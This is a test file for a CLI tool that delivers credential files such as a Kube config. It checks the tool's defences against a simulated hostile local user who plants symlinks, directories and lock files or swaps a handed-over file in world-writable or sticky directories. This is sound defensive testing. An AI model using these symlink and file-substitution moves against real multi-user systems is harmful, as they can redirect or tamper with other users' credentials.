def test_a_config_dir_reached_through_a_way_others_could_turn_is_refused(case, way):
    """The config dir reached through another user's link in a sticky directory, or lying in a directory anyone
    may write (not sticky): refused before anything is read or written, with a fix that works; the same config
    dir through a link of root's in that sticky directory still works."""
    shared = case.root / "shared"
    shared.mkdir()
    if way == "foreign-link":
        shared.chmod(0o1777)
        as_planter("import os, sys; os.symlink(sys.argv[1], sys.argv[2])", case.conf, shared / "brevcfg")
        conf, given = case.conf, shared / "brevcfg"
    else:
        shared.chmod(0o777)
        conf = given = shared / "conf"
        os.rename(case.conf, conf)
    before = tree(conf)
    r = case.run("get", "Kube", "--ttl", "0", BREVANE_CONFIG_DIR=str(given))
    assert r.code != 0 and f"config dir {given}: " in r.err, r
    assert "set BREVANE_CONFIG_DIR to a directory of your own" in r.err, r
    assert tree(conf) == before, r
    # The fix, followed: a directory of the victim's own, reached through a link of root's.
    if way == "open-directory":
        shared.chmod(0o1777)
    ours = shared / "rootlink"
    os.symlink(conf, ours)
    r = case.run("get", "Kube", "--ttl", "0", BREVANE_CONFIG_DIR=str(ours))
    assert r.code == 0 and r.out == str(ours / "deliveries" / "Kube-ops-config-file") + "\n", r


# ---------------------------------------------------------------------------------------------------------------
# Advice that works when the victim follows it to the letter, a guard at its bound, and a handed-over file that
# someone replaced.

def follow_advice(c, r):
    """Runs, as the victim, the command that brev's refusal says to run."""
    m = re.search(r"run `(mv [^`]+)`", r.err)
    assert m, f"the refusal names no command to run: {r}"
    subprocess.run(["sh", "-c", m.group(1)], user=VICTIM, group=VICTIM, extra_groups=[], cwd=c.home,
                   env={"PATH": "/usr/bin:/bin"}, check=True, timeout=HANG, capture_output=True)


ADVISED = [  # a directory of the planter's at rel, the command it stops, the command that works once advised
    pytest.param("deliveries", ("clean",), ("get", "Kube", "--ttl", "0"), id="deliveries"),
    pytest.param("deliveries/planted.meta.json", ("clean",), ("clean",), id="deliveries-record"),
    pytest.param(".token.lock", ("list",), ("list",), id="token-lock"),
    pytest.param(".repeat-guard.lock", ("get", "Kube", "--ttl", "0"), ("get", "Kube", "--ttl", "0"),
                 id="guard-lock"),
]


@pytest.mark.parametrize("rel,stopped,then", ADVISED)
def test_a_planted_directory_is_out_of_the_way_once_the_advice_is_followed(case, rel, stopped, then):
    path = case.conf / rel
    loosely(case, path.parent, lambda: planter({"path": str(path), "op": "dir", "files": {"x": b"x\n".hex()}}))
    r = case.run(*stopped)
    assert r.code != 0 and str(path) in r.err, r
    follow_advice(case, r)
    assert not os.path.lexists(path)
    r = case.run(*then)
    assert r.code == 0, r


GUARD_BOUND = 4 << 20   # what a read of repeat-guard.json takes


def guard_near_bound(agent, slack):
    """In-force entries of another Agent filling the guard to slack bytes below its bound."""
    at = now()

    def entry(i, pad):
        return {"agent": agent, "key": f"k{i:06d}-" + "x" * pad, "verb": "totp", "at": rfc3339(at),
                "code_until": rfc3339(at + datetime.timedelta(days=1))}

    def encoded(es):
        return json.dumps(es, separators=(",", ":"))

    one = len(encoded([entry(0, 900)]))
    entries = [entry(i, 900) for i in range((GUARD_BOUND - slack) // one - 1)]
    entries[-1] = entry(len(entries) - 1, 900 + GUARD_BOUND - slack - len(encoded(entries)))
    data = encoded(entries).encode()
    assert len(data) == GUARD_BOUND - slack
    return data


def test_a_guard_at_its_bound_is_saved_so_that_it_reads_back(case):
    guard = case.conf / "repeat-guard.json"
    guard.write_bytes(guard_near_bound("agt_other", 20))
    os.chown(guard, VICTIM, VICTIM)
    os.chmod(guard, 0o600)
    r = case.run("get", "Kube", "--ttl", "0")
    assert r.code == 0, r
    assert f"the repeat guard {guard} is full" in r.err, r
    assert guard.stat().st_size <= GUARD_BOUND
    again = case.run("get", "Kube", "--ttl", "0")
    assert again.code == 2 and "reason: already_delivered" in again.err, again


def test_the_guard_sends_nobody_to_a_file_put_in_place_of_the_one_handed_over(case):
    shared = case.root / "shared"
    shared.mkdir()
    os.chmod(shared, 0o777)   # others may write here, and no sticky bit keeps them from the victim's files
    out = shared / "kube.conf"
    r = case.run("get", "Kube", "--out", str(out), "--ttl", "1h")
    assert r.code == 0 and r.out == f"{out}\n", r
    planter({"path": str(out), "op": "file", "content": b"the planter's\n".hex(), "mode": 0o644})
    r = case.run("get", "Kube", "--ttl", "0")
    assert "reuse that path" not in r.err and str(out) not in r.err, r
    assert r.code == 0, r
